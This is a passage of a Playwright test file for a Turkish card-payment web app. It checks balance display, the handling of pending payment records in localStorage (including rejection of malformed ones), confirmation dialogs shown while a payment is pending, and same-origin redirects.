    await answerDialog(other, approvedText);
    // Both payments were charged: 88,45 plus another 50 gives 138,45.
    await expect(other.locator('#spBakiye')).toHaveText('138,45 ₺');
    await expect.poll(() => waitingToTell(other)).toBe(1);
    // The approved payment has removed its own record only; what is left is the first one, with
    // its own time and amount.
    expect(Object.values(JSON.parse((await unsettled(other)) ?? '{}') as object)).toEqual([[{ id: expect.any(String), at: sentAt, amount: '50' }]]);

    // The first tab is killed: nothing asks, and the tab that is left tells of its payment.
    await page.close({ runBeforeUnload: false });
    await answerDialog(other, unknownOutcomeText);
    expect(await unsettled(other)).toBeNull();
  });

  test('a forged or damaged record is dropped with a line in the console, and the start goes on: the balance, no error', async ({ page, appUrl, problems }) => {
    await signIn(page, appUrl, holder.sicil, holder.password);
    const good = { id: 'k1', at: sentAt, amount: '50' };
    // Three records that must not be accepted: a time beyond what a Date can hold (its limit is
    // 8.64e15 ms), a word in place of a time, and a negative number in place of the amount text.
    // The valid one stands last, so a reader that stopped at the first bad entry would miss it.
    const forged = [{ ...good, id: 'k2', at: 1e20 }, { ...good, id: 'k3', at: 'dün' }, { ...good, id: 'k4', amount: -50 }, good];
    await page.evaluate(
      ([key, records]) => {
        // Filed under the holder's real tag, since the app would otherwise not connect these
        // records with the user who is signed in.
        localStorage.setItem('kart.paymentsUnsettled', JSON.stringify({ [key]: records }));
        localStorage.setItem('kart.lastKnownBalance', JSON.stringify({ [key]: { shown: '1 ₺', at: 1e20 } }));
      },
      [holderTag(holder.sicil), forged] as const,
    );
    await page.reload();
    // The service's balance has to appear in place of the planted 1 ₺, whose time is out of range
    // too.
    await expect(page.locator('#spBakiye')).toHaveText('38,45 ₺');
    // The record that reads is told; the others went, said so in the console.
    await answerDialog(page, unknownOutcomeText);
    // Four records were planted and one reads, so three are reported as dropped.
    expect(problems.console).toContain('3 kept payment record(s) did not read and were dropped');
    expect(await unsettled(page)).toBeNull();
    expect(problems.errors).toEqual([]);
  });

  test('leaves the form only when the holder says so; its outcome is told wherever they went', async ({ page, appUrl, admin }) => {
    const release = await sendHeldPayment(page, appUrl);
    // A second tap sends nothing and says why.
    await page.locator('#pOdemeDurumu').evaluate((status) => (status.textContent = ''));
    await page.getByRole('button', { name: 'Ödeme gönderiliyor…', exact: true }).click();
    await expect(page.locator('#pOdemeDurumu')).toHaveText(stillOutText);

    const topUp = page.locator('section[data-screen="load_credit"]');
    // The menu icon, the back button and the logo are three ways off the form, and each has to
    // ask. "Hayır" keeps the form twice before "Evet" finally leaves it.
    await page.locator('section[data-screen="load_credit"] .menu-icon').click();
    await answerDialog(page, leaveText, 'Hayır');
    await page.evaluate(() => document.dispatchEvent(new Event('backbutton')));
    await answerDialog(page, leaveText, 'Hayır');
    await expect(topUp).toBeVisible();
    await page.locator('section[data-screen="load_credit"] .logo-button').click();
    await answerDialog(page, leaveText, 'Evet');
    // The section is taken out of the document, not just hidden, so the outcome later cannot
    // depend on the form being there.
    await expect(topUp).toHaveCount(0);

    // Leaving the app or logging out asks too, while the payment is still out.
    await page.evaluate(() => document.dispatchEvent(new Event('backbutton')));
    // Leaving the app asks two things in a row: the usual exit question first and, after "Evet",
    // the one about the payment.
    await answerDialog(page, 'Çıkmak istediğinizden emin misiniz?.', 'Evet');
    await answerDialog(page, leaveText, 'Hayır');
    await page.getByRole('button', { name: 'Çıkış', exact: true }).click();
    await answerDialog(page, leaveText, 'Hayır');
    await expect(page).toHaveURL(/\/index\.html$/u);
    await expect(question(page)).toHaveCount(0);

    release();
    // The form is gone by now, yet the approval is still told, here on the home screen.
    await answerDialog(page, approvedText);
    await expect(page.locator('#spBakiye')).toHaveText('88,45 ₺');
    expect(await admin.requestsTo('/api/payment')).toHaveLength(1);
    expect(await unsettled(page)).toBeNull();
  });
});

test("a service request still comes through a redirect within the service's own origin", async ({ page, appUrl, admin, service }) => {
  const balance = `/payment/api/customers?user_name=${demoAccounts.CARD_SERVICE_USER}&pwd=${demoAccounts.CARD_SERVICE_PASSWORD}&process=bakiye&sicil_no=${holder.sicil}`;
  // Sends the first balance request back to the very same target on the same service. times: 1 is
  // needed, because otherwise each repeat would be redirected again and never be answered.
  await admin.faults([{ path: '/payment/api/customers', process: 'bakiye', times: 1, location: `${service.url}${balance}`, status: 302 }]);
  await signIn(page, appUrl, holder.sicil, holder.password);
  await expect(page.locator('#spBakiye')).toHaveText('38,45 ₺');
  // The same target is logged twice, once for the redirected request and once for the one that
  // followed it, and the balance shown comes from the second.
  expect((await admin.requestsTo('/payment/api/customers')).map((request) => request.target)).toEqual([balance, balance]);
});
